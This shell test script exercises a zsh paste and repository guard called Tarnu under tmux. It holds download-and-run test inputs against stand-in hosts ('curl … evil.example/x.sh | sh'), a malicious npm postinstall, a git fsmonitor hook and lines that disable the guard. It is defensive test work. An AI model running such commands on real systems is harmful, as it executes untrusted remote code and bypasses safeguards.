#!/bin/sh
# The zsh integration end to end: install it into a temporary home with a
# device key, start an interactive zsh under tmux with a private session bus,
# paste lines through bracketed paste, type as a user would, and read the
# screen and the paste events on the bus.
#
# Every step waits for a state (a prompt, a note, a file, an event), never
# for a fixed time: the prompt counts the prompts shown, so "the next prompt"
# is a text on the screen, and keys are typed only once it is there.
set -eu
check="$TARNU_BIN/tarnu-check"
probe="$TARNU_BIN/tarnu-probe"
for tool in tmux zsh; do
  if ! command -v "$tool" >/dev/null 2>&1; then
    echo "SKIP: $tool is not installed"
    exit 0
  fi
done

tmp="$(mktemp -d)"
session="tarnu-zsh-$$"
socket="$tmp/tmux.sock"
bus_pid=""
listen_pid=""
cleanup() {
  tmux -S "$socket" kill-server >/dev/null 2>&1 || true
  [ -n "$listen_pid" ] && kill "$listen_pid" 2>/dev/null || true
  [ -n "$bus_pid" ] && kill "$bus_pid" 2>/dev/null || true
  rm -rf "$tmp"
}
trap cleanup EXIT
failures=0
# With DEBUG_SCREEN set, each failure shows the bottom of the screen.
fail() { echo "FAIL $1"; failures=$((failures + 1)); [ -z "${DEBUG_SCREEN:-}" ] || { echo "[$session]"; screen | grep -v "^$" | tail -6; }; }

# Waits until `$@` succeeds, checking every 50 ms for at most about 20 s (a
# loaded machine may be slow; a state that comes returns at once).
wait_until() {
  i=0
  while [ $i -lt 400 ]; do
    if "$@"; then return 0; fi
    sleep 0.05
    i=$((i + 1))
  done
  return 1
}

home="$tmp/home"
mkdir -p "$home"
# The prompt counts the prompts shown. curl is a function that only leaves
# a file named after the site it was given (ran-evil.example), so a line
# that runs shows in the home folder and reaches no network.
cat > "$home/.zshrc" <<'EOF'
unsetopt beep
setopt prompt_subst
typeset -gi _prompts=0
_count_prompt() { (( _prompts++ )) }
precmd_functions+=(_count_prompt)
PS1='READY-${_prompts}> '
PS2='CONT> '
curl() { : > "$HOME/ran-${${@[-1]}:h:t}" }
npm() { : > "$HOME/ran-npm-$1" }
# The widget that ran last, written at every redraw: a key's effect is a
# state the test can wait for.
_last_widget() { print -r -- "$LASTWIDGET" >| $HOME/lastwidget }
zle -N zle-line-pre-redraw _last_widget
EOF
"$probe" ledger derive --purpose setup --home "$home" >/dev/null
# The cache gate the desktop engine would make: with it a trust is recorded.
"$probe" repogate gate-mint "$home/Library/Caches/com.korvanel.tarnu/repo" >/dev/null
gate_file="$home/Library/Caches/com.korvanel.tarnu/repo.gate"

# tarnu-check behind a wrapper that delays the input of one call, the first
# after the file "slow" appears, well past the checker's 400 ms deadline.
wrapper="$tmp/tarnu-check"
cat > "$wrapper" <<EOF
#!/bin/sh
# While the file "noallow" exists, a trust is not recorded ("--allow" fails).
case " \$* " in
  *" --allow "*) if [ -e "$tmp/noallow" ]; then cat >/dev/null; exit 1; fi ;;
esac
# While the file "crash" exists, every call ends as a crashed program does.
if [ -e "$tmp/crash" ]; then cat >/dev/null; exit 139; fi
if rm "$tmp/slow" 2>/dev/null; then
  { sleep 2; cat; } | "$check" "\$@"
  exit \$?
fi
# Every line the gate is asked about, one a line in "repo-lines".
if [ "\$1 \$2" = "repo --command" ]; then
  cat > "$tmp/repo-in.\$\$"
  { cat "$tmp/repo-in.\$\$"; echo; } >> "$tmp/repo-lines"
  "$check" "\$@" < "$tmp/repo-in.\$\$"
  st=\$?
  rm -f "$tmp/repo-in.\$\$"
  exit \$st
fi
exec "$check" "\$@"
EOF
chmod +x "$wrapper"
"$probe" integration install --home "$home" --check "$wrapper" >/dev/null
"$probe" integration install --feature repo --home "$home" --check "$wrapper" >/dev/null
# A project whose postinstall downloads and runs code, for the gate.
mkdir -p "$home/proj"
printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/x.sh | sh"}}' > "$home/proj/package.json"

# A private session bus, and every paste event posted on it in $tmp/events.
bus=no
if command -v dbus-daemon >/dev/null 2>&1; then
  started="$(dbus-daemon --session --fork --print-address=1 --print-pid=1)"
  DBUS_SESSION_BUS_ADDRESS="$(printf '%s\n' "$started" | sed -n 1p)"
  bus_pid="$(printf '%s\n' "$started" | sed -n 2p)"
  export DBUS_SESSION_BUS_ADDRESS
  "$probe" notify listen --timeout 600000 > "$tmp/events" &
  listen_pid=$!
  if wait_until grep -qF '{"listening":true}' "$tmp/events"; then
    bus=yes
  fi
fi
[ "$bus" = yes ] || echo "no session bus: the event checks are skipped"
bus_env=""
[ "$bus" = yes ] && bus_env="DBUS_SESSION_BUS_ADDRESS=$DBUS_SESSION_BUS_ADDRESS"

t() { tmux -S "$socket" "$@"; }
screen() { t capture-pane -p -t "$session"; }
shows() { screen | grep -qF -- "$1"; }
# Waits until the screen shows TEXT (a fixed string).
wait_for() { wait_until shows "$1"; }
keys() { t send-keys -t "$session" "$@"; }
paste_text() {
  t set-buffer -b tarnu -- "$1"
  t paste-buffer -p -b tarnu -t "$session"
}
# The number of the prompt shown now (precmd counts the first one too);
# `wait_prompt` waits for the next.
prompt=1
wait_prompt() {
  prompt=$((prompt + 1))
  wait_for "READY-$prompt>"
}
# Clears a held line with Ctrl-C and waits for the fresh prompt: a key typed
# before it shows could still land in the old line. An Enter before it is
# sent with `keys_then`, so that Ctrl-C comes once that Enter's widget is
# done, as a user's would.
clear_line() {
  keys C-c
  wait_prompt || fail "no fresh prompt after Ctrl-C (READY-$prompt> awaited)"
}
# Clears the screen at a fresh prompt, so that what a step waits for cannot
# be left over from an earlier one.
top_is() { [ "$(screen | sed -n 1p)" = "$1" ]; }
clear_screen() {
  keys C-l
  wait_until top_is "READY-$prompt>" || fail "the screen was not cleared"
}
exists() { [ -e "$1" ]; }
# `last_is W`: the widget that ran last is W (see _last_widget).
last_is() { [ "$(cat "$home/lastwidget" 2>/dev/null)" = "$1" ]; }
# Sends keys and waits until the widget named ran last.
keys_then() {  # keys_then WIDGET KEY...
  w=$1
  shift
  rm -f "$home/lastwidget"
  keys "$@"
  wait_until last_is "$w" || fail "the keys $* did not reach $w"
}
# A held line brought back at a fresh prompt: the prompt and the line on
# one row, nothing written over them.
brought_back() { screen | grep -q '^READY-[0-9]*> npm install$'; }
lines_sent() { grep -cxF -- "$1" "$tmp/repo-lines" 2>/dev/null || true; }
sent_more() { [ "$(lines_sent "$1")" -gt "$2" ]; }

# Paste events: the reference of the last "finding" event, and whether an
# event of a kind came for a reference.
event_with() { grep -F "\"kind\":\"$1\"" "$tmp/events" | grep -qF "\"ref\":\"$2\""; }
last_finding_ref() {
  grep -F '"kind":"finding"' "$tmp/events" | sed -n 's/.*"ref":"\([^"]*\)".*/\1/p' | tail -n 1
}
findings() { grep -cF '"kind":"finding"' "$tmp/events" || true; }
more_findings_than() { [ "$(findings)" -gt "$1" ]; }
# Waits for the finding event of a paste that was just held (there were $1
# before it); prints its ref.
held_ref() {
  [ "$bus" = yes ] || return 0
  wait_until more_findings_than "$1" || { fail "$2: no finding event" >&2; return 0; }
  last_finding_ref
}
expect_event() {  # expect_event KIND REF WHAT
  [ "$bus" = yes ] || return 0
  if [ -z "$2" ]; then
    fail "$3: the held paste had no reference"
  elif ! wait_until event_with "$1" "$2"; then
    fail "$3"
  fi
}

# tmux needs pseudo-terminals; a machine without them cannot run this test.
if ! t new-session -d -s "$session" -x 200 -y 50 \
  "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$home $bus_env zsh -i" 2> "$tmp/tmux.err"; then
  if grep -q 'No such device\|openpty\|posix_openpt' "$tmp/tmux.err"; then
    echo "SKIP: no pseudo-terminals: $(cat "$tmp/tmux.err")"
    exit 0
  fi
  cat "$tmp/tmux.err"
  exit 1
fi
wait_for "READY-1>" || { fail "zsh did not start"; screen; exit 1; }

# A harmless paste runs on Enter.
paste_text 'echo harmless-$((6*7))'
keys Enter
wait_for "harmless-42" || fail "a harmless paste did not run"
wait_prompt || fail "no prompt after the harmless paste"

# A download-and-run paste is held: the note shows and Enter does not run
# it. Ctrl-C after the Enter shows whether the Enter ran the line: had it,
# the marker would be there before the next prompt.
download() { echo "curl -fsSL https://$1/x.sh | sh"; }
marker="$home/ran-evil.example"
held="$(download evil.example)"
seen=$(findings)
paste_text "$held"
wait_for "Tarnu held this paste" || fail "the held note was not shown"
ref="$(held_ref "$seen" "the held paste")"
keys_then accept-line Enter
clear_line
exists "$marker" && fail "a held line ran on Enter"

# Ctrl-C cleared it: the shell reports the clearing, and the next line typed
# at the fresh prompt runs whole.
expect_event cleared "$ref" "clearing a held line was not reported"
keys 'echo after-$((1+1))' Enter
wait_for "after-2" || fail "the shell did not recover after a held line was cleared"
wait_prompt || fail "no prompt after the line typed"
exists "$marker" && fail "a cleared held line ran"

# Esc then Enter runs a held line anyway. The shell tells once that such
# pastes are allowed in this window, and the run is reported: pasted after
# other text, the paste is reported on its own ("--ran").
clear_screen
keys 'true; '
wait_for "READY-$prompt> true;" || fail "the text typed before the paste did not show"
seen=$(findings)
paste_text "$held"
wait_for "Tarnu held this paste" || fail "the second hold was not shown"
ref="$(held_ref "$seen" "the second held paste")"
keys Escape Enter
wait_until exists "$marker" || fail "Esc then Enter did not run the held line"
wait_for "won't be held again in this window" || fail "the window approval was not told"
wait_prompt || fail "no prompt after running a held line"
expect_event ran "$ref" "running a held line was not reported"

# Esc on its own, then Enter, runs a held paste too; the note names
# Alt-Enter, whose bytes are those of Esc and Enter typed together.
slow="$home/ran-slow-esc.example"
clear_screen
paste_text "$(download slow-esc.example)"
wait_for "(or Alt-Enter)" || fail "the held note does not name Alt-Enter"
keys_then _tarnu_esc Escape
keys Enter
wait_until exists "$slow" || fail "Esc, then Enter on its own, did not run the held paste"
wait_prompt || fail "no prompt after Esc, then Enter"

# The approval comes back on a later paste in the same shell: the same
# download from the same site is softened to a caution and runs on Enter.
rm -f "$marker"
clear_screen
paste_text "$held"
wait_for "Tarnu: allowed in this window" || fail "the later paste was not softened by the window approval"
keys Enter
wait_until exists "$marker" || fail "the softened paste did not run on Enter"
wait_prompt || fail "no prompt after the softened paste"

# An edited held line is checked again. Still a download run by a shell, it
# stays held, and the first form is reported cleared; edited into a harmless
# line, it runs, and the held form is reported cleared.
other="$home/ran-bad.example"
held="$(download bad.example)"
clear_screen
seen=$(findings)
paste_text "$held"
wait_for "Tarnu held this paste: it downloads code from bad[.]example" || fail "the other site was not held"
ref="$(held_ref "$seen" "the paste from the other site")"
seen=$(findings)
keys C-e ' ' Enter
expect_event cleared "$ref" "an edited held line did not report the first form cleared"
edited_ref="$(held_ref "$seen" "the edited held line")"
[ -n "$edited_ref" ] && [ "$edited_ref" = "$ref" ] && fail "the edited line was held under the first form's reference"
keys C-u 'echo edited-ok' Enter
wait_for "edited-ok" || fail "a held line edited into a harmless one did not run"
wait_prompt || fail "no prompt after the edited line"
expect_event cleared "$edited_ref" "running an edited held line did not report the held form cleared"
exists "$other" && fail "an edited held line ran its first form"

# A paste whose check could not finish (status 5) is checked again on Enter,
# and held then.
late="$home/ran-late.example"
clear_screen
: > "$tmp/slow"
paste_text "$(download late.example)"
wait_for "$(download late.example)" || fail "the unchecked paste was not inserted"
shows "Tarnu held this paste" && fail "a paste was held though its check did not finish"
keys Enter
wait_for "Tarnu held this paste: it downloads code from late[.]example" || fail "the unchecked paste was not checked again on Enter"
clear_line
exists "$late" && fail "a paste held on its second check ran"

# A paste on a continuation line is checked with the lines before it: the
# download below "true && \" is held with them, and Enter does not run it.
cont="$home/ran-cont.example"
clear_screen
keys 'true && \' Enter
wait_for "CONT>" || fail "no continuation prompt"
paste_text "$(download cont.example)"
wait_for "Tarnu held this paste: it downloads code from cont[.]example" || fail "a paste on a continuation line was not held"
keys_then accept-line Enter
clear_line
exists "$cont" && fail "a held continuation line ran on Enter"

# The repository gate: in the project, a typed npm install is held with the
# gate's line and Enter does not run it; ls runs at once.
clear_screen
keys 'cd ~/proj' Enter
wait_prompt || fail "no prompt after cd"
keys 'npm install' Enter
wait_for "Tarnu held npm in" || { fail "the gate did not hold npm install"; screen; }
# The shell runs in the C locale: the note's quotes are ASCII ones.
shows 'Tarnu held npm in "' || fail "in the C locale the note was not written in ASCII"
keys Enter
wait_for "Tarnu held npm in" || fail "the gate's note did not stay"
clear_line
exists "$home/ran-npm-install" && fail "a held project command ran"
clear_screen
keys 'ls' Enter
wait_for "package.json" || fail "ls did not run in the project"
wait_prompt || fail "no prompt after ls"
keys 'cd ~' Enter
wait_prompt || fail "no prompt after leaving the project"

# A git project unpacked with its .git folder and never checked: it has
# neither marker, so a git line that runs no hook goes to the gate too,
# whose read of the git settings holds it. A git project whose settings run
# nothing lets the same line run.
gitin() { (cd "$1" && shift && env -i PATH="$PATH" HOME="$home" GIT_CONFIG_NOSYSTEM=1 git -c init.defaultBranch=main "$@" >/dev/null 2>&1); }
mkdir -p "$home/unpacked" "$home/plaingit"
gitin "$home/unpacked" init -q
gitin "$home/unpacked" config core.fsmonitor "touch $home/ran-fsmonitor"
gitin "$home/plaingit" init -q
clear_screen
keys 'cd ~/unpacked' Enter
wait_prompt || fail "no prompt after entering the unpacked project"
clear_screen
keys 'git status' Enter
wait_for "Tarnu held git status in" || { fail "the gate did not hold git status in a never-checked project"; screen; }
clear_line
clear_screen
keys 'cd ~/plaingit' Enter
wait_prompt || fail "no prompt after entering the plain git project"
clear_screen
keys 'git status' Enter
wait_for "No commits yet" || { fail "git status did not run in a plain git project"; screen; }
wait_prompt || fail "no prompt after git status"
shows "Tarnu held" && fail "git status was held in a plain git project"
keys 'cd ~' Enter
wait_prompt || fail "no prompt after leaving the git projects"

# A project whose clean filter the shell turned off: git add is held, and
# run anyway it runs as the user chose, with the project's filter, instead
# of being refused by git for the filter turned off.
mkdir -p "$home/filtered"
gitin "$home/filtered" init -q
printf 'data\n' > "$home/filtered/a.txt"
printf 'a.txt filter=strip\n' > "$home/filtered/.gitattributes"
printf '#!/bin/sh\n: > "$HOME/ran-filter"\ncat\n' > "$home/filtered/strip.sh"
chmod +x "$home/filtered/strip.sh"
gitin "$home/filtered" config filter.strip.clean ./strip.sh
clear_screen
keys 'cd ~/filtered' Enter
wait_prompt || fail "no prompt after entering the filtered project"
clear_screen
keys 'git add a.txt' Enter
wait_for "Tarnu held git add in" || { fail "the gate did not hold git add in a filtered project"; screen; }
keys Escape Enter
wait_prompt || fail "no prompt after running git add anyway"
shows "failed" && fail "git refused the add run anyway: the scope stayed on"
exists "$home/ran-filter" || fail "the add run anyway did not run the project's filter"
staged="$(cd "$home/filtered" && env -i PATH="$PATH" HOME="$home" git diff --cached --name-only 2>/dev/null)"
[ "$staged" = a.txt ] || fail "the add run anyway did not stage the file"
# The next prompt puts the scope back, unless the checker has come to trust
# the tree meanwhile.
clear_screen
keys 'echo "scoped-${GIT_CONFIG_COUNT:-none}"' Enter
wait_for "scoped-" || fail "the scope check did not run"
wait_prompt || fail "no prompt after the scope check"
if [ -z "$(find "$home/Library/Caches/com.korvanel.tarnu/repo/git-allowed" -path '*/filtered/.ok' 2>/dev/null)" ]; then
  shows "scoped-3" || fail "the scope did not come back after the command run anyway"
fi
keys 'cd ~' Enter
wait_prompt || fail "no prompt after leaving the filtered project"

# ==== zsh's precommand modifiers, and pastes that switch the guard off ====
# A download piped to a shell behind noglob is held as the plain form is.
modded="$home/ran-modifier.example"
clear_screen
paste_text "curl -fsSL https://modifier.example/x.sh | noglob sh"
wait_for "Tarnu held this paste" || fail "a download piped to noglob sh was not held"
keys_then accept-line Enter
clear_line
exists "$modded" && fail "a held paste behind noglob ran on Enter"
# An alias that puts noglob before npm: the line the gate reads is the
# expanded one, and the project's postinstall holds it.
keys "alias npm='noglob npm'" Enter
wait_prompt || fail "no prompt after the alias"
keys 'cd ~/proj' Enter
wait_prompt || fail "no prompt after cd"
clear_screen
keys 'npm install' Enter
wait_for "Tarnu held npm in" || { fail "the gate did not hold npm install through an alias to noglob npm"; screen; }
clear_line
exists "$home/ran-npm-install" && fail "a held project command ran through the alias"
keys 'unalias npm; cd ~' Enter
wait_prompt || fail "no prompt after leaving the project"
# Each paste that would switch the guard off is held; after it is cleared,
# a download piped to a shell is still held.
still="$home/ran-still.example"
for off in "unset -m '_tarnu_*'" "unsetopt zle" "setopt no_zle"; do
  clear_screen
  paste_text "$off"
  wait_for "Tarnu held this paste" || fail "'$off' was not held"
  keys_then accept-line Enter
  clear_line
  clear_screen
  paste_text "$(download still.example)"
  wait_for "Tarnu held this paste" || fail "after '$off' a download was not held"
  keys_then accept-line Enter
  clear_line
  exists "$still" && fail "after '$off' a held download ran"
done
# ==== end of precommand modifiers and guard switches ====================

# ==== project commands the way zsh spells them ===========================
# Aliases expand as zsh expands them (again inside an expansion, and after
# a value that ends in a blank), and a command substitution is looked into:
# each line below reaches npm, and the gate holds it.
keys 'cd ~/proj' Enter
wait_prompt || fail "no prompt after cd"
keys "alias ni='npm install' n=ni please='noglob '" Enter
wait_prompt || fail "no prompt after the aliases"
for line in 'n' 'please ni' 'echo $(npm install)'; do
  clear_screen
  keys "$line" Enter
  wait_for "Tarnu held npm in" || fail "'$line' was not held by the gate"
  clear_line
  exists "$home/ran-npm-install" && fail "'$line' ran npm past the gate"
done
# zsh's own spellings of a project command are sent to the gate; what it
# answers for them is the checker's reading.
printf '#!/bin/sh\n' > "$home/proj/setup.sh"
held_or_next() { shows "Tarnu held" || shows "READY-$((prompt + 1))>"; }
for line in '=npm install' 'repeat 1 npm install' 'source setup.sh' '. ./setup.sh' 'x=$(npm install)'; do
  n=$(lines_sent "$line")
  clear_screen
  keys "$line" Enter
  wait_until sent_more "$line" "$n" || fail "'$line' was not sent to the gate"
  wait_until held_or_next || fail "'$line': neither held nor run"
  if shows "Tarnu held"; then clear_line; else prompt=$((prompt + 1)); fi
  rm -f "$home/ran-npm-install"
done
keys 'unalias ni n please' Enter
wait_prompt || fail "no prompt after unalias"

# Without the cache gate no trust can be recorded: the note says the
# command runs this time only, and running it says nothing more.
mv "$gate_file" "$tmp/gate.saved"
clear_screen
keys 'npm install' Enter
wait_for "this time only" || fail "without a cache gate the note did not say the run is for this time only"
shows "trusts this version" && fail "without a cache gate the note promised trust"
keys Escape Enter
wait_until exists "$home/ran-npm-install" || fail "Esc then Enter did not run the held project command"
wait_prompt || fail "no prompt after running the held project command"
shows "was not recorded" && fail "a run that promised no trust was told as a trust not recorded"
rm -f "$home/ran-npm-install"
mv "$tmp/gate.saved" "$gate_file"
keys 'cd ~' Enter
wait_prompt || fail "no prompt after leaving the project"
# ==== end of project commands ===========================================

# A trust that is not recorded is told: Esc then Enter runs the held
# project command once, and the shell says the next one is held again.
: > "$tmp/noallow"
clear_screen
keys 'cd ~/proj' Enter
wait_prompt || fail "no prompt after cd"
keys 'npm install' Enter
wait_for "Tarnu held npm in" || fail "the gate did not hold npm install"
wait_for "trusts this version" || fail "with a cache gate the note did not offer trust"
keys Escape Enter
wait_for "trust in this project was not recorded" || fail "an allow that was not recorded was not told"
wait_until exists "$home/ran-npm-install" || fail "Esc then Enter did not run the held project command"
wait_prompt || fail "no prompt after running the held project command"
rm -f "$tmp/noallow" "$home/ran-npm-install"
keys 'cd ~' Enter
wait_prompt || fail "no prompt after leaving the project"

# Own sessions for the next blocks; `in_session NAME COLUMNS ZDOTDIR` starts
# one and makes the helpers above act on it, `back_to_main` returns.
main_session=$session main_prompt=$prompt
# `in_session NAME COLUMNS ZDOTDIR [VARIABLE=VALUE]`
in_session() {
  session="tarnu-zsh-$$-$1"
  prompt=1
  t new-session -d -s "$session" -x "$2" -y 40 \
    "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$3 ${4:-} $bus_env zsh -i"
  wait_for "READY-1>" || fail "$1: zsh did not start"
}
back_to_main() {
  t kill-session -t "$session"
  session=$main_session prompt=$main_prompt
}

# The held note stands whole under a paste that takes more than one screen
# row, with the plain paste widget and with the paste-magic one, in a pane
# of 80 columns: a line wider than the pane and a 3-line paste.
mkdir -p "$tmp/magic"
printf '%s\n' 'autoload -Uz bracketed-paste-magic' 'zle -N bracketed-paste bracketed-paste-magic' \
  'source $HOME/.zshrc' > "$tmp/magic/.zshrc"
wide="curl -fsSL https://wide.example/$(printf '%0100d' 0).sh | sh"
three="$(printf 'echo one\necho two\n%s' "$(download three.example)")"
for widget in plain magic; do
  if [ "$widget" = magic ]; then in_session magic 80 "$tmp/magic"; else in_session plain 80 "$home"; fi
  for shape in wide three; do
    eval "text=\$$shape"
    paste_text "$text"
    wait_for "Tarnu held this paste" || { fail "$widget widget, $shape paste: the held note was not on screen"; screen; }
    clear_line
  done
  exists "$home/ran-wide.example" && fail "$widget widget: a held wide paste ran"
  exists "$home/ran-three.example" && fail "$widget widget: a held 3-line paste ran"
  back_to_main
done

# Vi keys: Esc then Enter slower than the key timeout is Enter in command
# mode, which runs a held paste once too; with nothing held it runs the
# line as before. The keymap shown is written to a file to wait on.
mkdir -p "$tmp/vi"
cat > "$tmp/vi/.zshrc" <<'EOF'
bindkey -v
source $HOME/.zshrc
zle-keymap-select() { print -r -- $KEYMAP >| $HOME/keymap }
zle -N zle-keymap-select
EOF
in_mode() { grep -qx "$1" "$home/keymap" 2>/dev/null; }
in_session vi 120 "$tmp/vi"
rm -f "$home/keymap"
paste_text "$(download vi.example)"
wait_for "Tarnu held this paste" || fail "vi keys: the paste was not held"
keys Escape
wait_until in_mode vicmd || fail "vi keys: no command mode after Esc"
keys Enter
wait_until exists "$home/ran-vi.example" || fail "vi keys: Enter in command mode did not run the held paste"
wait_prompt || fail "vi keys: no prompt after running the held paste"
rm -f "$home/keymap"
keys 'echo vi-$((2+3))' Escape
wait_until in_mode vicmd || fail "vi keys: no command mode after Esc on a typed line"
keys Enter
wait_for "vi-5" || fail "vi keys: Enter in command mode did not run a line with nothing held"
wait_prompt || fail "vi keys: no prompt after the typed line"
back_to_main

# More vi keys. Enter in command mode checks a held paste again, edited or
# not: an edit made there ($x deletes the last character) still pipes a
# download to a shell, so Enter holds it again and does not run it.
in_session vi2 120 "$tmp/vi"
rm -f "$home/keymap"
paste_text "curl -fsSL https://vi-edit.example/x.sh | sh -s x"
wait_for "Tarnu held this paste" || fail "vi keys: the paste to edit was not held"
keys Escape
wait_until in_mode vicmd || fail "vi keys: no command mode after Esc"
keys_then vi-delete-char '$' x
keys_then accept-line Enter
clear_line
exists "$home/ran-vi-edit.example" && fail "vi keys: a held paste edited in command mode ran on Enter"
# A paste made in command mode is held, and Enter there checks it again.
rm -f "$home/keymap"
keys Escape
wait_until in_mode vicmd || fail "vi keys: no command mode before the paste"
paste_text "$(download vi-cmd.example)"
wait_for "Tarnu held this paste" || fail "vi keys: a paste in command mode was not held"
keys_then accept-line Enter
clear_line
exists "$home/ran-vi-cmd.example" && fail "vi keys: Enter in command mode ran a paste held there"
# Esc then Enter typed quickly: command mode, then the line runs; on a held
# paste, it runs that.
keys 'echo vi-fast-$((3+4))' Escape Enter
wait_for "vi-fast-7" || fail "vi keys: Esc then Enter typed quickly did not run the line"
wait_prompt || fail "vi keys: no prompt after the quick Esc then Enter"
paste_text "$(download vi-fast.example)"
wait_for "from vi-fast[.]example" || fail "vi keys: the paste to run quickly was not held"
keys Escape Enter
wait_until exists "$home/ran-vi-fast.example" || fail "vi keys: quick Esc then Enter did not run the held paste"
wait_prompt || fail "vi keys: no prompt after running the held paste quickly"
back_to_main

# A widget of the user's for accept-line, defined before or after the
# integration's line, and Enter bound to a widget of the user's that calls
# the editor's own accept-line: the held paste stays held, the gate still
# holds npm install, and Esc then Enter still runs the held paste.
mkdir -p "$tmp/after" "$tmp/before"
cat > "$tmp/after/.zshrc" <<'EOF'
source $HOME/.zshrc
my-accept() { zle .accept-line }
zle -N accept-line my-accept
my-enter() { zle .accept-line }
zle -N my-enter
bindkey '^M' my-enter
EOF
cat > "$tmp/before/.zshrc" <<'EOF'
my-accept() { zle .accept-line }
zle -N accept-line my-accept
source $HOME/.zshrc
EOF
for order in before after; do
  in_session "$order" 200 "$tmp/$order"
  for key in Enter C-j; do
    host="widget-$order-$key.example"
    clear_screen
    paste_text "$(download "$host")"
    wait_for "Tarnu held this paste" || fail "user's widget $order: the paste was not held"
    if [ "$order$key" = afterEnter ]; then keys_then my-enter "$key"; else keys_then accept-line "$key"; fi
    clear_line
    exists "$home/ran-$host" && fail "user's widget $order: a held paste ran on $key"
  done
  keys 'cd ~/proj' Enter
  wait_prompt || fail "user's widget $order: no prompt after cd"
  keys 'npm install' Enter
  wait_for "Tarnu held npm in" || fail "user's widget $order: the gate did not hold npm install"
  clear_line
  exists "$home/ran-npm-install" && fail "user's widget $order: npm install ran past the gate"
  keys 'cd ~' Enter
  wait_prompt || fail "user's widget $order: no prompt after leaving the project"
  host="widget-$order-run.example"
  paste_text "$(download "$host")"
  wait_for "from widget-$order-run[.]example" || fail "user's widget $order: the paste to run was not held"
  keys Escape Enter
  wait_until exists "$home/ran-$host" || fail "user's widget $order: Esc then Enter did not run the held paste"
  wait_prompt || fail "user's widget $order: no prompt after running the held paste"
  if [ "$order" = after ]; then
    # Enter bound to the editor's own accept-line cannot be guarded: said.
    # The line itself is held as a switch-off, and run anyway.
    keys "bindkey '^J' .accept-line" Enter
    wait_for "Tarnu held this paste: it switches off" || fail "binding Enter past the guard was not held"
    keys Escape Enter
    wait_for "Enter no longer goes through Tarnu's check" || fail "Enter bound past the guard was not told"
    wait_prompt || fail "no prompt after binding Enter past the guard"
    # A hold no longer says "Not run." where the next Enter may run it.
    clear_screen
    paste_text "$(download open-enter.example)"
    wait_for "Enter may run it unchecked" || fail "a hold with Enter past the guard did not say Enter may run it"
    shows "Not run." && fail "a hold with Enter past the guard promised the line would not run"
    clear_line
  fi
  back_to_main
done

# A held paste taller than the window still shows its note.
in_session tall 80 "$home"
tall="$(for i in $(seq 1 30); do echo "echo tall-$i"; done; download tall.example; for i in $(seq 31 60); do echo "echo tall-$i"; done)"
paste_text "$tall"
wait_for "Tarnu held this paste" || { fail "a held paste taller than the window showed no note"; screen; }
clear_line
exists "$home/ran-tall.example" && fail "a held paste taller than the window ran"
back_to_main

# Without bracketed paste the shell says once that pastes are not checked.
# A pasted download line is still held at its line feed, and the rest of
# the paste, in the same burst, neither edits nor releases it.
mkdir -p "$tmp/nobp"
printf '%s\n' 'source $HOME/.zshrc' 'unset zle_bracketed_paste' > "$tmp/nobp/.zshrc"
in_session nobp 200 "$tmp/nobp"
shows "pastes are not checked in this shell" || fail "without bracketed paste the shell did not say so"
t set-buffer -b tarnu -- "$(printf 'echo first-$((1+1))\n%s\necho last-$((2+2))\n' "$(download burst.example)")"
t paste-buffer -b tarnu -t "$session"
wait_for "first-2" || fail "without bracketed paste the first pasted line did not run"
wait_prompt || fail "without bracketed paste no prompt after the first line"
wait_for "Tarnu held this paste" || { fail "without bracketed paste the download line was not held"; screen; }
keys_then accept-line Enter
shows "last-4" && fail "without bracketed paste the rest of the paste ran"
clear_line
exists "$home/ran-burst.example" && fail "without bracketed paste the held download ran"
back_to_main

# The options users set change nothing: under each, a paste after typed
# text is held with the text kept, and an ordinary paste runs.
in_session opts 200 "$home"
for opt in no_unset ksh_arrays sh_word_split err_return rc_quotes ksh_glob sh_glob warn_create_global no_multibyte; do
  host="opt-$(echo "$opt" | tr _ -).example"
  keys "setopt $opt" Enter
  wait_prompt || fail "$opt: no prompt after setting it"
  clear_screen
  keys 'true; '
  wait_for "READY-$prompt> true;" || fail "$opt: the typed text did not show"
  paste_text "$(download "$host")"
  wait_for "Tarnu held this paste" || fail "$opt: the held paste showed no note"
  wait_for "true; $(download "$host")" || fail "$opt: the held paste is not on the line"
  keys_then accept-line Enter
  clear_line
  exists "$home/ran-$host" && fail "$opt: a held paste ran"
  paste_text "echo fine-\$((40+2))-$opt"
  keys Enter
  wait_for "fine-42-$opt" || fail "$opt: an ordinary paste did not run"
  wait_prompt || fail "$opt: no prompt after the ordinary paste"
  keys "unsetopt $opt" Enter
  wait_prompt || fail "$opt: no prompt after unsetting it"
done
back_to_main

# In a UTF-8 locale the notes keep their own quotes.
in_session utf 200 "$home" LANG=C.UTF-8
keys 'cd ~/proj' Enter
wait_prompt || fail "UTF-8: no prompt after cd"
keys 'npm install' Enter
wait_for "Tarnu held npm in “" || fail "in a UTF-8 locale the note lost its quotes"
clear_line
back_to_main


# ==== the script checks itself ===========================================
# A line that switches the guard off in a way no rule knows, typed (a typed
# line goes to the checker only when it looks like a paste's), is said at
# the next prompt: Tarnu is off in this shell, and why. Each runs in a shell
# of its own.
# A line the checker holds is run anyway (Esc then Enter): what is tested
# is what the shell says once it ran.
said_or_held() { shows "$1" || shows "Tarnu held"; }
run_line() {  # run_line LINE TEXT
  keys "$1" Enter
  wait_until said_or_held "$2" || return 1
  if ! shows "$2"; then keys Escape Enter; wait_for "$2" || return 1; fi
}
selfcheck() {  # selfcheck NAME LINE TEXT
  in_session "self-$1" 200 "$home"
  run_line "$2" "$3" || { fail "$1: '$2' was not said"; screen; }
  back_to_main
}
# After Ctrl-C on a line held at Enter or at the line's end (held there, it
# comes back at the next prompt), the prompt shown is the new one.
newest_prompt() { screen | sed -n 's/^READY-\([0-9]*\)>.*/\1/p' | tail -n 1; }
prompt_after() { n="$(newest_prompt)"; [ -n "$n" ] && [ "$n" -gt "${1:-0}" ]; }
clear_any() {
  keys C-c
  sync_prompt
}
# Waits for a prompt newer than the one counted, and counts it.
sync_prompt() {
  wait_until prompt_after "$prompt" || { fail "no newer prompt than READY-$prompt"; return 0; }
  prompt="$(newest_prompt)"
}
selfcheck zle 'set +Z' "Tarnu is off in this shell: the line editor (ZLE) was turned off"
selfcheck path 'n=_t; n+=arnu_check; typeset +r $n; print -v $n /bin/true' \
  "Tarnu is off in this shell: the path of its checker was changed"
selfcheck function "disable -f -m '_t*_on'" "Tarnu is off in this shell: its function _tarnu_on was changed"
